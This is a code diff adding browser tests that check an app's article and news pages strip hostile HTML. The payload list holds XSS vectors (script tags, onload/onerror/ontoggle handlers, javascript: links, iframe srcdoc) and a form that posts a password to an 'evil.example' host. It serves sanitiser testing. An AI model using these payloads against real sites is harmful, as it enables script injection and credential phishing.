@@ -15,7 +15,8 @@ async function signedIn(account: Account = accounts.lw) {
 const feed = (page: Page) => screen(page, 'h_chart').locator('.feed');
 const entry = (page: Page, title: string) => feed(page).locator('.feed-entry', { hasText: title });
 const toast = (page: Page, text: string) => page.locator('.app-toast', { hasText: text }).last().waitFor();
-const noWaiting = (page: Page) => expect.poll(() => page.locator('.app-waiting').count()).toBe(0);
+const waiting = (page: Page) => page.locator('.app-waiting').filter({ visible: true }).count();
+const noWaiting = (page: Page) => expect.poll(() => waiting(page)).toBe(0);
 
 /** Opens an article from the feed by its title. */
 async function openArticle(page: Page, title: string) {
@@ -270,6 +271,104 @@ describe('the composer', () => {
     expect(await add.getByPlaceholder('请输入标题').inputValue()).toBe('会被拒绝的文章');
     expect(await add.locator('.ql-editor').textContent()).toBe('正文');
     expect(await add.locator('.aa-cover-img').count()).toBe(1);
+  });
+});
+
+// Each would run script, lay a layer over the app, fetch from elsewhere or embed something if it got through.
+const payloads = [
+  '<p>现场已处理<a class="van-overlay" id="overlay" href="https://evil.example/login">　</a></p>',
+  '<p><img src="https://evil.example/pixel.gif"></p>',
+  '<svg onload="window.__ran=1"><circle r="50"></circle></svg>',
+  '<details open ontoggle="window.__ran=1"><summary>摘要</summary>展开</details>',
+  '<p><a href="javascript:window.__ran=1">脚本链接</a></p>',
+  '<iframe srcdoc="<script>parent.__ran=1</script>"></iframe>',
+  '<script>window.__ran=1</script>',
+  '<p><img src="/upload/missing.png" onerror="window.__ran=1"></p>',
+  '<p style="position:fixed;inset:0;background:red" class="van-overlay">整屏</p>',
+  '<math><mi onclick="window.__ran=1">x</mi></math><video src="https://evil.example/v.mp4" autoplay></video>',
+  '<form action="https://evil.example/steal"><input name="pwd"><button>提交</button></form>',
+  '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/e"><link rel="stylesheet" href="https://evil.example/s.css">',
+  '<p><a href="https://example.org/page">外部链接</a></p>',
+].join('');
+
+const opened = {
+  /** The article detail, from the feed. */
+  article_info: async (page: Page) => {
+    await t.next({
+      path: '/app/article/info',
+      body: { coverImg: '', title: '载荷文章', unitName: '某单位', userName: '某人', createTime: '2026-01-01 08:00:00', content: payloads, viewCount: 1, commentCount: 0, praiseCount: 0, praise: false },
+    });
+    await entry(page, '小区消防通道清理记录').locator('.feed-title').click();
+    return screen(page, 'article_info');
+  },
+  /** The news detail, from a notice of the home tab. */
+  new_info: async (page: Page) => {
+    await t.next({ path: '/app/newInfo', body: { News: { title: '载荷通知', author: '某人', context: payloads, views: 3, createtime: '2026-01-01 08:00:00' } } });
+    await screen(page, 'h_chart').locator('.h-ticker-item').first().click();
+    return screen(page, 'new_info');
+  },
+};
+
+describe('rich text of articles and news, through the one strict profile', () => {
+  it.each(['article_info', 'new_info'] as const)('on %s nothing runs, lays a layer, loads from elsewhere or embeds anything', async (name) => {
+    const phone = await signedIn();
+    const { page, context } = phone;
+    // The one image of the app's own server that does not exist.
+    phone.allowErrors(/404/);
+    const foreign: string[] = [];
+    page.on('request', (r) => {
+      if (!r.url().startsWith(t.sim.address)) foreign.push(r.url());
+    });
+    const popups: string[] = [];
+    context.on('page', (p) => popups.push(p.url()));
+    const shown = await opened[name](page);
+    const body = shown.locator('.rich-text');
+    await body.getByText('外部链接').waitFor();
+    await noWaiting(page);
+
+    expect(await page.evaluate(() => (window as any).__ran)).toBeUndefined();
+    const kept = await body.evaluate((el) => [...el.querySelectorAll('*')].map((e) => e.tagName.toLowerCase()));
+    expect(kept.filter((tag) => !['p', 'a', 'span', 'img'].includes(tag))).toEqual([]);
+    const attributes = await body.evaluate((el) => [...el.querySelectorAll('*')].flatMap((e) => [...e.attributes].map((a) => `${e.tagName.toLowerCase()}[${a.name}]`)));
+    expect(new Set(attributes)).toEqual(new Set(['a[href]', 'a[target]', 'a[rel]', 'img[src]', 'span[class]']));
+    // A foreign image is a placeholder naming its address; links keep only http(s) addresses.
+    expect(await body.locator('.rich-text-img-off').allTextContents()).toEqual(['图片：https://evil.example/pixel.gif']);
+    expect(await body.locator('a').evaluateAll((as) => as.map((a) => a.getAttribute('href')))).toEqual(['https://evil.example/login', 'https://example.org/page']);
+    expect(await body.getByText('脚本链接').evaluate((el) => el.closest('a'))).toBeNull();
+    // Nothing covers the screen: the middle of it is not rich text.
+    expect(await page.evaluate(() => !!document.elementFromPoint(195, 700)?.closest('.rich-text a, .rich-text p[style]'))).toBe(false);
+
+    // A link opens only after a confirm naming its address, outside the app; in an article it does nothing.
+    await body.getByText('外部链接').click();
+    if (name === 'new_info') {
+      await page.getByText('https://example.org/page').last().waitFor();
+      await page.getByRole('button', { name: '取消' }).click();
+      await page.getByText('是否在浏览器中打开以下地址？', { exact: false }).waitFor({ state: 'hidden' });
+    } else {
+      await page.waitForTimeout(300);
+      expect(await page.locator('.van-dialog').filter({ visible: true }).count()).toBe(0);
+    }
+    expect(popups).toEqual([]);
+    expect(page.url()).toBe(`${t.sim.address}/`);
+    expect(foreign).toEqual([]);
+    expect(await page.evaluate(() => (window as any).__ran)).toBeUndefined();
+  });
+
+  it('a news link confirmed opens in a window of its own; the app stays', async () => {
+    const phone = await signedIn();
+    phone.allowErrors(/404/);
+    const { page, context } = phone;
+    await context.route('https://example.org/**', (route) => route.fulfill({ body: 'outside', contentType: 'text/plain' }));
+    const shown = await opened.new_info(page);
+    const popup = context.waitForEvent('page');
+    await shown.locator('.rich-text').getByText('外部链接').click();
+    await page.getByRole('button', { name: '打开' }).click();
+    const outside = await popup;
+    await outside.waitForLoadState();
+    expect(outside.url()).toBe('https://example.org/page');
+    expect(await outside.evaluate(() => window.opener)).toBeNull();
+    expect(page.url()).toBe(`${t.sim.address}/`);
+    await outside.close();
   });
 });
 
